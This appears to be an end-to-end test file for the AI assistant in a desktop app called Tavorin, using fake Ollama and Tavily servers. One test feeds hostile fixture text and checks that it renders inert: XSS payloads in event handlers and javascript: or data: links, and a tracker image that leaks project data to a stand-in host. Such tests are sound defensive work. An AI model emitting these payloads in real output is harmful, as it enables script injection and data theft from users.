// The assistant in the real window, against a fake Ollama that streams slowly
// and a fake Tavily: a question about a fixture project streams in parts, the
// model's request carries the project's strategy brief and a knowledge chunk,
// follow-ups written into the answer become prompts without a follow-up call,
// Stop keeps what arrived, web search sends Tavily its request, and the thread
// with its generated title is there again after a relaunch, where a reply
// left waiting for follow-ups gets the canned prompts.
import assert from "node:assert/strict";
import { mkdtempSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import path from "node:path";
import { jsPDF } from "jspdf";
import { after, before, describe, it } from "node:test";
import { Key } from "selenium-webdriver";
import { startFakeOllama } from "../testing/node/fake-ollama.js";
import { startFakeProviders } from "../testing/node/fake-providers.js";
import { launchIntoApp, privateHome } from "./harness.js";
import { startPrivateKeyring } from "./private-keyring.js";
import {
  byButton,
  byText,
  click,
  findWindow,
  screenshotWindow,
  startWindowManager,
  waitFor,
  waitUntil,
} from "./window-tools.js";

const shots = process.env.TAVORIN_SCREENSHOT_DIR ?? "/tmp";
const tavilyKey = "tvly-FakeSearchKey0123456789";
const chunk = (content) => ({ message: { role: "assistant", content }, done: false });
const last = (content) => ({
  message: { role: "assistant", content },
  done: true,
  prompt_eval_count: 50,
  eval_count: 20,
});
const now = "2026-06-01T09:00:00.000Z";

async function seed(invoke, ollamaBaseUrl) {
  const run = async (query, bindValues = []) => {
    const result = await invoke("workspace_db_execute", { query, bindValues });
    assert.equal(result.ok, true, result.error);
  };
  const metadata = {
    strategyWorkspace: { version: 1, intent: { goals: "Fill every berth by July." }, situation: {}, gapsNeeds: {} },
  };
  await run(
    "INSERT INTO projects (id, name, description, status, experience_mode, created_at, updated_at, metadata) VALUES ('p1', 'Harbor', 'Online berth booking.', 'active', 'standard', $1, $1, $2)",
    [now, JSON.stringify(metadata)],
  );
  await run(
    "INSERT INTO framework_instances (id, template_id, project_id, title, created_at, updated_at) VALUES ('fw1', 'template-swot', 'p1', 'Launch review', $1, $1)",
    [now],
  );
  await run(
    "INSERT INTO framework_sections (id, instance_id, section_key, content, sort_order, created_at, updated_at) VALUES ('s1', 'fw1', 'strengths.advantages', 'Deep-water slips close to town.', 0, $1, $1)",
    [now],
  );
  await run(
    "INSERT INTO notes (id, title, content, project_id, created_at, updated_at) VALUES ('n1', 'Prices', 'Berths cost 40 a night in the high season.', 'p1', $1, $1)",
    [now],
  );
  await run(
    "INSERT INTO tasks (id, project_id, title, status, priority, created_at, updated_at) VALUES ('t1', 'p1', 'Repair the crane', 'blocked', 'high', $1, $1)",
    [now],
  );
  const settings = {
    ollamaBaseUrl,
    selectedOllamaModel: "fake:1b",
    selectedChatModelProvider: "ollama",
    selectedChatModelId: "fake:1b",
    selectedBackgroundAgentProvider: "ollama",
    selectedBackgroundAgentModel: "fake:1b",
    assistantAdvancedOllamaIdleTimeoutMs: 10000,
    assistantAdvancedRagTimeoutMs: 10000,
    assistantAdvancedWebSearchTimeoutMs: 15000,
    searchApiKeys: { tavily: tavilyKey },
  };
  await run("INSERT OR REPLACE INTO workspace_settings (key, value) VALUES ('assistant-settings', $1)", [
    JSON.stringify(settings),
  ]);
}

describe("the assistant in the window", () => {
  let stopWindowManager;
  let keyring;
  let ollama;
  let providers;
  let app;
  let home;
  let window;

  before(async () => {
    stopWindowManager = await startWindowManager();
    keyring = await startPrivateKeyring();
    ollama = await startFakeOllama();
    providers = await startFakeProviders({ key: tavilyKey });
    home = privateHome();
    const extraEnv = { ...keyring.env, TAVORIN_TAVILY_BASE_URL: providers.baseUrl };
    app = await launchIntoApp({ home, extraEnv });
    app.extraEnv = extraEnv;
    await seed(app.invoke, ollama.baseUrl);
    window = await findWindow("^Tavorin$");
  });
  after(async () => {
    await app?.close();
    await ollama?.close();
    await providers?.close();
    keyring?.stop();
    await stopWindowManager?.();
  });

  const chatRequests = () => ollama.requests.filter((request) => request.path === "/api/chat");
  const streamed = () => chatRequests().filter((request) => request.body?.stream === true);
  const oneShots = (systemStart) =>
    chatRequests().filter(
      (request) =>
        request.body?.stream === false && String(request.body.messages?.[0]?.content ?? "").startsWith(systemStart),
    );
  const shownReply = () =>
    app.driver.executeScript(
      "const all = document.querySelectorAll('[data-message-role=assistant] [data-answer-text]'); return all.length ? all[all.length - 1].textContent : ''",
    );
  const ask = async (text) => {
    const box = await waitFor(app.driver, { css: "textarea[aria-label='Message']" });
    await box.sendKeys(text, Key.ENTER);
  };
  const choose = async (label, value) => {
    const select = await waitFor(app.driver, { css: `select[aria-label='${label}']` }, 20000);
    await app.driver.wait(
      async () => (await select.findElements({ css: `option[value='${value}']` })).length > 0,
      20000,
    );
    await select.findElement({ css: `option[value='${value}']` }).click();
  };

  it("streams a grounded answer in parts and turns its inline follow-ups into prompts", async () => {
    const { driver } = app;
    ollama.answerOneShot((body) =>
      body.options?.num_predict === 24 ? '"Crane Repair Plan."' : "|||FOLLOWUPS|||A?|||B?|||C?",
    );
    ollama.scriptChat([
      chunk("The crane is "),
      chunk("blocked, so the launch "),
      { gate: true },
      chunk("waits for the repair."),
      last("|||FOLLOWUPS|||Who repairs the crane?|||When is the repair due?|||What does the delay cost?"),
    ]);
    await driver.get("app://localhost/assistant");
    await choose("Project Context", "p1");
    await click(driver, { xpath: "//summary[normalize-space()='Project Context']" }, 20000);
    await choose("Strategy context", "full");
    // The page brings the knowledge index up to date with the project's note.
    await waitUntil(async () => {
      const rows = await app.invoke("workspace_db_select", {
        query: "SELECT COUNT(*) AS n FROM knowledge_chunk_map WHERE source_id = 'n1'",
        bindValues: [],
      });
      return rows.ok && rows.value[0].n > 0;
    }, 30000);
    await ask("What are the risks for the launch?");

    await waitUntil(async () => (await shownReply()).includes("blocked, so the launch"), 30000);
    assert.equal(await driver.executeScript("return document.querySelector('[data-streaming=true]') !== null"), true);
    screenshotWindow(window, path.join(shots, "tavorin-assistant-streaming.png"));
    const prompt = streamed()
      .at(-1)
      .body.messages.map((message) => message.content)
      .join("\n");
    assert.match(prompt, /Fill every berth by July\./, "the strategy brief is in the prompt");
    assert.match(prompt, /Berths cost 40 a night/, "the knowledge chunk is in the prompt");
    assert.match(prompt, /PROJECT MEMORY\nProject Harbor\./);

    ollama.release();
    await waitFor(driver, byButton("Who repairs the crane?"), 30000);
    assert.equal(await shownReply(), "The crane is blocked, so the launch waits for the repair.");
    for (const prompt of ["When is the repair due?", "What does the delay cost?"])
      await waitFor(driver, byButton(prompt));
    screenshotWindow(window, path.join(shots, "tavorin-assistant-answered.png"));
    assert.equal(
      oneShots("You only output suggested").length,
      0,
      "no follow-up call for prompts written into the answer",
    );
    await waitFor(driver, byText("Crane Repair Plan"), 30000);
  });

  it("keeps the partial text when stopped and marks it Stopped", async () => {
    const { driver } = app;
    ollama.scriptChat([
      chunk("Partial answer about "),
      chunk("the berths"),
      { gate: true },
      last(" that never comes."),
    ]);
    await ask("Explain the berth pricing");
    await waitUntil(async () => (await shownReply()).includes("the berths"), 30000);
    await click(driver, byButton("Stop"));
    await waitFor(driver, byText("Stopped"), 10000);
    assert.equal(await shownReply(), "Partial answer about the berths");
    ollama.release();
    screenshotWindow(window, path.join(shots, "tavorin-assistant-stopped.png"));
  });

  it("sends Tavily its request when web search is on", async () => {
    const { driver } = app;
    ollama.scriptChat([last("Rates rose this spring.")]);
    // Signed out, the user's own Tavily key lets the toggle turn on.
    await click(driver, byButton("Web Search"));
    await waitFor(driver, byButton("Web search on: Zevra results will be included for this message"));
    await ask("Can you help me figure out our pricing strategy?");
    await waitFor(driver, byText("Used web search"), 30000);
    const search = providers.requests.find((request) => request.route === "POST /search");
    assert.deepEqual(search.body, { query: "our pricing strategy? Harbor", max_results: 5, search_depth: "basic" });
    assert.equal(search.headers.authorization, `Bearer ${tavilyKey}`);
    const prompt = streamed()
      .at(-1)
      .body.messages.map((message) => message.content)
      .join("\n");
    assert.match(prompt, /\[1\] Marina rates rise\nURL: https:\/\/news.example\/rates/);
  });

  it("renders a hostile answer as inert Markdown and keeps the window where it is when a link is clicked", async () => {
    const { driver } = app;
    ollama.scriptChat([
      chunk("<think>The user wants the hostile corpus.</think>Insight: Costs are rising.\n\n"),
      chunk(
        "<img src=x onerror=\"window.__ran='img'\"> <details open ontoggle=\"window.__ran='details'\"><summary>more</summary>x</details>\n\n",
      ),
      chunk("<svg><animate onbegin=\"window.__ran='svg'\" attributeName=x dur=1s></animate></svg>\n\n"),
      chunk(
        "[script](javascript:window.__ran='link') and <a href=\"data:text/html,<script>parent.__ran='data'</script>\">data</a>\n\n",
      ),
      last('![leak](https://tracker.example/p.png?d=berths) <a href="https://docs.example/guide">guide</a>'),
    ]);
    await ask("Show me the hostile corpus");
    await waitFor(driver, byText("Costs are rising."), 30000);
    await waitUntil(
      async () => driver.executeScript("return document.querySelector('[data-streaming=true]') === null"),
      30000,
    );
    const reply =
      "const all = document.querySelectorAll('[data-message-role=assistant]'); const reply = all[all.length - 1];";
    const found = await driver.executeScript(`${reply}
      return {
        handlers: document.querySelectorAll('[onerror],[ontoggle],[onbegin],[onpointerover],[onload]').length,
        scriptLinks: [...document.querySelectorAll('a[href]')].filter((a) => /^\\s*(javascript|data):/i.test(a.getAttribute('href'))).length,
        images: reply.querySelectorAll('img, image, [data-answer-text] svg').length,
        leakLink: reply.querySelector('a[href^="https://tracker.example/"]')?.textContent,
        insight: reply.querySelector('[data-assistant-block-type=insight]')?.textContent,
        reasoning: reply.querySelector('[data-testid=reasoning]')?.textContent,
        usage: reply.querySelector('[data-testid=token-usage]')?.textContent,
        ran: window.__ran ?? null,
      };`);
    assert.deepEqual(found, {
      handlers: 0,
      scriptLinks: 0,
      images: 0,
      leakLink: "leak",
      insight: "InsightCosts are rising.",
      reasoning: "ReasoningThe user wants the hostile corpus.",
      usage: found.usage,
      ran: null,
    });
    assert.match(
      found.usage,
      /Input tokens: 50.*Output tokens: 20.*Context Window: 70\/\d+ tokens \(\d+\.\d{2}% full\)/,
    );
    screenshotWindow(window, path.join(shots, "tavorin-assistant-hostile-answer.png"));
    const before = await driver.getCurrentUrl();
    await driver.executeScript(
      `${reply} reply.querySelector('a[href="https://docs.example/guide"]').click(); reply.querySelector('a:not([href])')?.click();`,
    );
    assert.equal(await driver.getCurrentUrl(), before, "a link in an answer never navigates the window");
    assert.equal(await driver.executeScript("return window.__ran ?? null"), null);
  });

  it("shows a finished reply's reasoning, numbered sources and usage", async () => {
    const { driver } = app;
    await driver.executeScript(`
      const stored = JSON.parse(localStorage.getItem("tavorin-assistant-store"));
      const asked = new Date(Date.now() - 60000).toISOString();
      stored.state.threads.unshift({
        id: "assistant-thread-sourced", title: "Berth pricing", createdAt: asked, updatedAt: asked,
        initialProjectContextProjectId: null, projectContextProjectId: null,
        messages: [
          { id: "s-user", role: "user", content: "How should we price berths this summer?", createdAt: asked, requestedWebSearch: true },
          { id: "s-reply", role: "assistant", createdAt: asked, modelProvider: "perplexity", modelId: "sonar-pro", usedWebSearch: true,
            content: "<think>Compare the two marinas, then weigh demand.</think>Harbors nearby raised rates by 8% [1], and demand stays high in July [2].\\n\\nRecommendation: Raise high-season rates by 5% and keep spring rates. We can (a) add a weekly rate, (b) offer early booking, or (c) bundle fuel.\\n\\nWarning:\\n\\nA bigger rise risks losing regular visitors [3].",
            citations: ["https://news.example/rates", "https://stats.example/july", "https://forum.example/visitors"],
            tokenUsage: { inputTokens: 1820, outputTokens: 164 }, contextWindowSize: 32768,
            followUpPrompts: ["What do nearby marinas charge?", "How early should booking open?", "Which visitors return every year?"] },
        ],
      });
      localStorage.setItem("tavorin-assistant-store", JSON.stringify(stored));`);
    await driver.get("app://localhost/assistant/assistant-thread-sourced");
    await waitFor(driver, byText("View sources"), 20000);
    await driver.executeScript("document.querySelector('[data-testid=reasoning]').open = true");
    const shown = await driver.executeScript(`
      const reply = document.querySelector('[data-message-role=assistant]');
      return {
        citations: [...reply.querySelectorAll('a.assistant-citation')].map((a) => a.textContent + ' ' + a.getAttribute('href')),
        sources: [...reply.querySelectorAll('[aria-label=Sources] li')].length,
        blocks: [...reply.querySelectorAll('[data-answer-text] [data-assistant-block-type]')].map((b) => b.dataset.assistantBlockType),
        list: [...reply.querySelectorAll('[data-assistant-block-type=recommendation] li')].map((li) => li.textContent),
      };`);
    assert.deepEqual(shown, {
      citations: ["1 https://news.example/rates", "2 https://stats.example/july", "3 https://forum.example/visitors"],
      sources: 3,
      blocks: ["markdown", "recommendation", "warning"],
      list: ["add a weekly rate", "offer early booking", "bundle fuel"],
    });
    await waitFor(driver, byText("Context Window: 1984/32768 tokens (6.05% full)"));
    screenshotWindow(window, path.join(shots, "tavorin-assistant-finished-reply.png"));
  });

  it("sends a PDF attached in the composer to the model as its extracted text", async () => {
    const { driver } = app;
    const pdf = new jsPDF();
    pdf.text("The fuel dock opens on the first of May.", 20, 30);
    const file = path.join(mkdtempSync(path.join(tmpdir(), "tavorin-assistant-")), "Dock notice.pdf");
    writeFileSync(file, Buffer.from(pdf.output("arraybuffer")));
    ollama.scriptChat([last("The dock opens in May.")]);
    await driver.findElement({ css: "input[type=file][aria-label='Files to attach']" }).sendKeys(file);
    await waitFor(driver, { css: "[aria-label='Composer attachments'] [data-parse-status=ready]" }, 60000);
    screenshotWindow(window, path.join(shots, "tavorin-assistant-attached.png"));
    await ask("When does the dock open?");
    await waitFor(driver, byText("The dock opens in May."), 30000);
    const sent = streamed().at(-1).body.messages.at(-1).content;
    assert.match(sent, /When does the dock open\?/);
    assert.match(sent, /\[ATTACHED FILES\][\s\S]*Dock notice\.pdf[\s\S]*The fuel dock opens on the first of May\./);
    await waitFor(driver, byText("Attached file · Dock notice.pdf"));
  });

  it("shows the thread with its title again after a relaunch", async () => {
    await app.close();
    app = await launchIntoApp({ home, extraEnv: app.extraEnv });
    window = await findWindow("^Tavorin$");
    await app.driver.get("app://localhost/assistant");
    await click(app.driver, byButton("Crane Repair Plan"), 30000);
    await waitFor(app.driver, byText("What are the risks for the launch?"), 20000);
    await waitFor(app.driver, byButton("Who repairs the crane?"));
    await waitFor(app.driver, byText("Stopped"));
  });

  it("gives a reply whose follow-ups were still pending at the last close the canned prompts", async () => {
    const { driver } = app;
    // A reply whose follow-up job never finished: the window closed while it ran.
    await driver.executeScript(`
      const stored = JSON.parse(localStorage.getItem("tavorin-assistant-store"));
      const asked = new Date(Date.now() - 60000).toISOString();
      stored.state.threads.unshift({
        id: "assistant-thread-pending", title: "Pending chat", createdAt: asked, updatedAt: asked,
        initialProjectContextProjectId: null, projectContextProjectId: null,
        messages: [
          { id: "m-user", role: "user", content: "How long is the season?", createdAt: asked },
          { id: "m-reply", role: "assistant", content: "Six months.", createdAt: asked, modelProvider: "ollama", followUpPromptsPending: true },
        ],
      });
      localStorage.setItem("tavorin-assistant-store", JSON.stringify(stored));`);
    await driver.get("app://localhost/assistant/assistant-thread-pending");
    await waitFor(driver, byText("Six months."), 20000);
    await waitUntil(
      async () =>
        (await driver.findElements({ css: "[aria-label='Follow-up prompts'] [data-follow-up]" })).length === 3,
      20000,
    );
    const prompts = await driver.executeScript(
      "return [...document.querySelectorAll(\"[aria-label='Follow-up prompts'] [data-follow-up]\")].map((b) => b.textContent)",
    );
    assert.match(prompts[0], /^Can you (expand|take|unpack)/);
    assert.match(prompts[1], /example/);
  });
});
